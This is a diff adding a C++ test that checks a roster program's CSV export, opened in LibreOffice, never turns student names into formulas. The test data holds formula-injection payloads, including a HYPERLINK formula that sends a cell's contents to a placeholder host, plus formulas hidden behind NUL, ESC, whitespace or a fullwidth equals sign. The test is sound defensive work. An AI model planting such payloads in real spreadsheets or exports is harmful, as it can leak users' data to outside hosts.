@@ -10,6 +10,8 @@
 #include <string>
 
 #include "charset/charset_converter.h"
+#include "roster/student_list.h"
+#include "spreadsheet/csv_export.h"
 #include "e2e/program_run.h"
 
 namespace qingwu::test {
@@ -106,6 +108,29 @@ TEST_F(Office, NamesThatLookLikeFormulasNeverBecomeFormulas) {
   const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
   EXPECT_EQ(sheet.find("<f"), std::string::npos) << "LibreOffice made no formula of it:\n" << sheet;
   expectImportedBack(dir.path() + "/r.csv", roster);
+}
+
+// Names from anywhere, the add dialog's Ctrl-Space (a NUL) among them,
+// written to CSV as the export writes them: LibreOffice makes no formula of
+// any. A blank, a tab or CR cannot start a name of the roster file (they
+// separate its fields), so the list is made here.
+TEST_F(Office, NoCharacterInFrontOfAFormulaMakesItOne) {
+  const std::string hyperlink = "=HYPERLINK(\"http://example.invalid/?\"&B3,\"x\")";
+  const std::string names[] = {
+      std::string(1, '\0') + hyperlink, "\x1B" + hyperlink, std::string("\0\x1B@SUM(1)", 10),
+      " =1+1", "\t=1+1", "\r=1+1", "=1+1", "+1", "-1", "@SUM(1)",
+      CharsetConverter("GBK", "UTF-8").convertAll("＝1+1"),
+  };
+  StudentList list;
+  Student* tail = list.head();
+  int32_t number = 0;
+  for (const std::string& name : names) tail = list.linkAfter(tail, Student(name, ++number, "M", 1, 1));
+  ASSERT_TRUE(exportToFile(list, dir.path() + "/r.csv").status.ok());
+  EXPECT_EQ(readFile(dir.path() + "/r.csv").find('\0'), std::string::npos) << "no NUL is passed on";
+  const std::string workbook = convert("r.csv", "xlsx", "xlsx");
+  const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
+  EXPECT_EQ(sheet.find("<f"), std::string::npos) << "LibreOffice made no formula of it:\n" << sheet;
+  EXPECT_NE(sheet.find("t=\"s\""), std::string::npos) << "the names are text cells:\n" << sheet;
 }
 
 // An office list made in LibreOffice (a title row, the usual header names,
